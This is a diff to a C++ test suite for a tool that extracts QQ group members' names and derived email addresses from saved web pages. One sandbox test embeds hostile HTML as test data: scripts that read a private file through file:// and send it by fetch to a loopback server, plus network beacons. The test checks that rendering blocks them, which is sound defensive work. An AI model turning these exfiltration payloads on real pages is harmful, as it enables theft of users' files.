@@ -2,6 +2,7 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <cstdint>
 #include <cstdio>
 #include <cstdlib>
 #include <filesystem>
@@ -12,6 +13,7 @@
 #include <string_view>
 #include <vector>
 
+#include "extract/utf8.h"
 #include "tests/support/test_text.h"
 
 #ifdef KESTROVA_READS_WORKBOOKS
@@ -24,6 +26,10 @@
 #endif
 #include <windows.h>
 #else
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 #endif
@@ -252,6 +258,50 @@ TEST_F(KestrovaExtract, RendersSavedHtmlPagesInTheBrowserEngine) {
   EXPECT_NE(rows.find(L("億萬|62345678@qq.com\r\n")), std::string::npos);
 }
 
+// Today's portal member pages, saved as a browser saves them (the rows
+// loaded so far): their rows, and what the tool says of the page.
+TEST_F(KestrovaExtract, ReadsTheLoadedRowsOfSavedPortalMemberPages) {
+  std::string longName;
+  for (int i = 0; i < 40; ++i) longName += "很长的名字";
+  const struct {
+    const char* page;
+    std::string rows;  // UTF-8
+    std::string err;
+  } cases[] = {
+      {"member-table-member.html",
+       "张三|20481632@qq.com\r\n前后空格|10001@qq.com\r\n无类名|110001@qq.com\r\n億|120001@qq.com\r\n",
+       "4 members from a member table page\n"},
+      {"member-table-owner.html",
+       "张三|20481632@qq.com\r\nTom & Jerry|10001@qq.com\r\na?b|30001@qq.com\r\n星星??|40001@qq.com\r\n"
+       "李,四|50001@qq.com\r\nctl\x01x|60001@qq.com\r\nline\nbreak|60002@qq.com\r\n|70001@qq.com\r\n" +
+           longName + "|80001@qq.com\r\n<b>粗</b>|90001@qq.com\r\n小  明|100001@qq.com\r\n无类名|110001@qq.com\r\n",
+       "kestrova-extract: 1 of the member table page's 13 rows left out: its QQ number is not 5 to 11 digits "
+       "starting with 1-9\n"
+       "kestrova-extract: the member table page holds 13 of the group's 1427 members: only the rows loaded "
+       "when it was saved\n"
+       "12 members from a member table page\n"},
+      {"member-table-empty-search.html", "",
+       "kestrova-extract: the member table page holds 0 of the group's 1427 members: only the rows loaded "
+       "when it was saved\n"
+       "0 members from a member table page\n"},
+      {"paged-member-page.html",
+       "张三|20481632@qq.com\r\nTom & Jerry|10001@qq.com\r\na?b|30001@qq.com\r\n|70001@qq.com\r\n"
+       "emoji?|80001@qq.com\r\n李,四|50001@qq.com\r\n",
+       "kestrova-extract: 1 of the paged member page's 7 rows left out: its QQ number is not 5 to 11 digits "
+       "starting with 1-9\n"
+       "kestrova-extract: the paged member page holds 7 of the group's 57 members: only the rows loaded when "
+       "it was saved\n"
+       "6 members from a paged member page\n"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.page);
+    const Outcome result = run({"--rows", std::string(KESTROVA_TEST_PAGES_DIR) + "/portal/" + c.page});
+    EXPECT_EQ(result.status, 0) << result.err;
+    EXPECT_EQ(result.out, L(c.rows));
+    EXPECT_EQ(result.errBytes, asMessage(c.err));
+  }
+}
+
 #ifndef _WIN32
 // As root the engine starts only with its sandbox off: the tool says so and
 // what to do, in one line, instead of the engine's own abort.
@@ -475,6 +525,195 @@ TEST_F(KestrovaExtract, UnreadablePageLeavesAnEarlierWorkbook) {
   for (const auto& entry : fs::directory_iterator(dir_)) names.push_back(entry.path().filename().string());
   std::sort(names.begin(), names.end());
   EXPECT_EQ(names, (std::vector<std::string>{"members.xlsx", "stderr", "stdin", "stdout"}));
+}
+#endif
+
+// UTF-8 text as UTF-16 bytes in the given byte order.
+std::string utf16Bytes(std::string_view utf8, bool bigEndian) {
+  std::string bytes;
+  const auto put = [&](char16_t unit) {
+    const char high = static_cast<char>(unit >> 8);
+    const char low = static_cast<char>(unit & 0xFF);
+    bytes += bigEndian ? high : low;
+    bytes += bigEndian ? low : high;
+  };
+  const auto* data = reinterpret_cast<const std::uint8_t*>(utf8.data());
+  for (std::size_t at = 0; at < utf8.size();) {
+    if (data[at] < 0x80) {
+      put(data[at++]);
+      continue;
+    }
+    const kestrova::utf8::Sequence sequence = kestrova::utf8::decodeMultiByte(data + at, utf8.size() - at);
+    at += sequence.length;
+    if (sequence.cp < 0x10000) {
+      put(static_cast<char16_t>(sequence.cp));
+    } else {
+      put(static_cast<char16_t>(0xD800 + ((sequence.cp - 0x10000) >> 10)));
+      put(static_cast<char16_t>(0xDC00 + ((sequence.cp - 0x10000) & 0x3FF)));
+    }
+  }
+  return bytes;
+}
+
+struct HardPageCase {
+  const char* name;
+  std::string page;  // its path
+  int status;
+  std::string err;  // after "kestrova-extract: ", before the count; empty: none
+};
+
+// Pages that are hard to read: each is read as what it is, or refused at once
+// with a message and status 1, never by a signal and never without bound.
+TEST_F(KestrovaExtract, HardPagesAreReadAsWhatTheyAreOrRefusedClearly) {
+  const std::string text = read(example());
+  const std::string cut = utf8Of(write("cut.txt", text + "\xE5\xBC"));  // the first two bytes of 张
+  const std::string cutFourBytes = utf8Of(write("cut4.txt", text + "\xF0\x9F\x98"));
+  std::vector<HardPageCase> cases = {
+      {"UTF-8 with its last character cut", cut, 0,
+       "'" + cut + "': the page ends inside a UTF-8 character; it was read as UTF-8 without that character"},
+      {"UTF-8 cut in a four-byte character", cutFourBytes, 0,
+       "'" + cutFourBytes + "': the page ends inside a UTF-8 character; it was read as UTF-8 without that "
+                            "character"},
+      {"UTF-16 little-endian with a byte-order mark", utf8Of(write("le-bom.txt", "\xFF\xFE" + utf16Bytes(text, false))),
+       0, ""},
+      {"UTF-16 big-endian with a byte-order mark", utf8Of(write("be-bom.txt", "\xFE\xFF" + utf16Bytes(text, true))), 0,
+       ""},
+      {"UTF-16 little-endian without one", utf8Of(write("le.txt", utf16Bytes(text, false))), 0, ""},
+      {"UTF-16 big-endian without one", utf8Of(write("be.txt", utf16Bytes(text, true))), 0, ""},
+  };
+#ifndef _WIN32
+  cases.push_back({"an endless device", "/dev/zero", 1,
+                   "cannot read '/dev/zero': the page is larger than 1 GiB, the most kestrova-extract reads"});
+  const std::string fifo = utf8Of(dir_ / "page.html");
+  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+  cases.push_back({"a FIFO as an HTML page", fifo, 1,
+                   "cannot read '" + fifo + "': not a regular file; an HTML page is read from a file"});
+  const std::string folder = utf8Of(dir_ / "folder.htm");
+  fs::create_directory(folder);
+  cases.push_back({"a folder as an HTML page", folder, 1,
+                   "cannot read '" + folder + "': not a regular file; an HTML page is read from a file"});
+#endif
+  for (const HardPageCase& c : cases) {
+    SCOPED_TRACE(c.name);
+    const Outcome result = run({c.page});
+    EXPECT_EQ(result.status, c.status);
+    EXPECT_EQ(result.out, c.status == 0 ? L(kExampleEmails) : "");
+    const std::string notice = c.err.empty() ? "" : "kestrova-extract: " + c.err + "\n";
+    EXPECT_EQ(result.errBytes, asMessage(notice + (c.status == 0 ? "8 members\n" : "")));
+  }
+}
+
+// A page that is not UTF-8 throughout but holds the section's markers in
+// UTF-8 is read as code page 936, and the notice says why it found no
+// section there.
+TEST_F(KestrovaExtract, PageNearlyUtf8SaysItWasReadAsCodePage936) {
+  const std::string page = utf8Of(write("nearly.txt", "群成员秀 通讯录\n张三 12345678\n\xFF 李四 22345678\n"));
+  const Outcome result = run({page});
+  EXPECT_EQ(result.status, 0);
+  EXPECT_EQ(result.out, "");
+  EXPECT_EQ(result.errBytes,
+            asMessage("kestrova-extract: '" + page +
+                      "': the page holds the member section's markers in UTF-8 but is not valid UTF-8 "
+                      "throughout, so it was read as code page 936\n"
+                      "kestrova-extract: no member section: no line holds both 成员秀 and 通讯录\n0 members\n"));
+}
+
+
+#if defined(KESTROVA_HTML_PAGES) && !defined(_WIN32)
+// A TCP port on the loopback interface that only listens: a connection made
+// to it waits in its backlog, where connections() finds it.
+class LoopbackListener {
+ public:
+  LoopbackListener() : fd_(::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof address;
+    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
+        ::listen(fd_, 128) != 0 || ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0) {
+      ADD_FAILURE() << "cannot listen on the loopback interface";
+    }
+    port_ = ntohs(address.sin_port);
+  }
+  ~LoopbackListener() { ::close(fd_); }
+  LoopbackListener(const LoopbackListener&) = delete;
+  LoopbackListener& operator=(const LoopbackListener&) = delete;
+
+  int port() const { return port_; }
+
+  // The connections made since the last call.
+  int connections() {
+    int count = 0;
+    for (int connection; (connection = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC)) >= 0; ++count) {
+      ::close(connection);
+    }
+    return count;
+  }
+
+ private:
+  int fd_;
+  int port_ = 0;
+};
+
+struct HostilePageCase {
+  const char* name;
+  std::string body;  // {secret} stands for the address of a private file, {server} for a loopback server's
+};
+
+std::string replaced(std::string text, std::string_view placeholder, const std::string& value) {
+  for (std::size_t at; (at = text.find(placeholder)) != std::string::npos;) text.replace(at, placeholder.size(), value);
+  return text;
+}
+
+// A saved page is rendered without its scripts and without any network: it
+// reads no other file and reaches no server, and its members are still
+// found, through kestrova-extract as through its helper on its own.
+TEST_F(KestrovaExtract, SavedHtmlPageReadsNoFileAndReachesNoNetwork) {
+  const std::string secret = "KESTROVA-PRIVATE-7F3A";
+  const fs::path secretFile = write("private.txt", secret + "\n");
+  LoopbackListener server;
+  const std::string serverAddress = "127.0.0.1:" + std::to_string(server.port());
+  const HostilePageCase cases[] = {
+      {"XHR reads a file",
+       "<script>var x = new XMLHttpRequest(); x.open('GET', '{secret}', false); x.send();"
+       "document.body.append(x.responseText);</script>"},
+      {"fetch reads a file and sends it",
+       "<script>fetch('{secret}').then(r => r.text()).then(t => { document.body.append(t);"
+       "fetch('http://{server}/?' + t, {mode: 'no-cors'}); });</script>"},
+      {"a frame shows a file", "<iframe src=\"{secret}\" onload=\"document.body.append(this.contentDocument.body.innerText)\"></iframe>"},
+      {"WebSocket", "<script>new WebSocket('ws://{server}/');</script>"},
+      {"fetch", "<script>fetch('http://{server}/fetch', {mode: 'no-cors'});</script>"},
+      {"image", "<img src=\"http://{server}/image.png\">"},
+      {"form", "<form id=\"f\" action=\"http://{server}/form\" method=\"post\"><input name=\"a\" value=\"b\"></form>"
+               "<script>document.getElementById('f').submit();</script>"},
+      {"style sheet and frame", "<link rel=\"stylesheet\" href=\"http://{server}/style.css\">"
+                                "<iframe src=\"http://{server}/frame\"></iframe>"},
+      {"a script that never ends", "<script>for (;;) {}</script>"},
+  };
+  const std::string members = "<div>群成员秀 通讯录</div><div>张三 12345678</div><div>李四 22345678</div>";
+  const std::string secretAddress = "file://" + secretFile.string();
+  for (const HostilePageCase& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::string body = replaced(replaced(c.body, "{secret}", secretAddress), "{server}", serverAddress);
+    const fs::path page =
+        write("page.html", "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>" + members + body +
+                               "</body></html>");
+    const Outcome extracted = run({"--rows", utf8Of(page)});
+    EXPECT_EQ(extracted.status, 0) << extracted.err;
+    EXPECT_EQ(extracted.out, L("张三|12345678@qq.com\r\n李四|22345678@qq.com\r\n"));
+    EXPECT_EQ(extracted.err, "2 members\n");
+    EXPECT_EQ(server.connections(), 0) << "through kestrova-extract";
+
+    const fs::path extract = program_;
+    program_ = KESTROVA_RENDER_PAGE_PATH;
+    const Outcome rendered = run({utf8Of(page)});
+    program_ = extract;
+    EXPECT_EQ(rendered.status, 0) << rendered.out;
+    const std::u16string text(reinterpret_cast<const char16_t*>(rendered.out.data()), rendered.out.size() / 2);
+    EXPECT_NE(text.find(u"张三 12345678"), std::u16string::npos);
+    EXPECT_EQ(text.find(u"KESTROVA-PRIVATE"), std::u16string::npos);
+    EXPECT_EQ(server.connections(), 0) << "through kestrova-render-page";
+  }
 }
 #endif
 
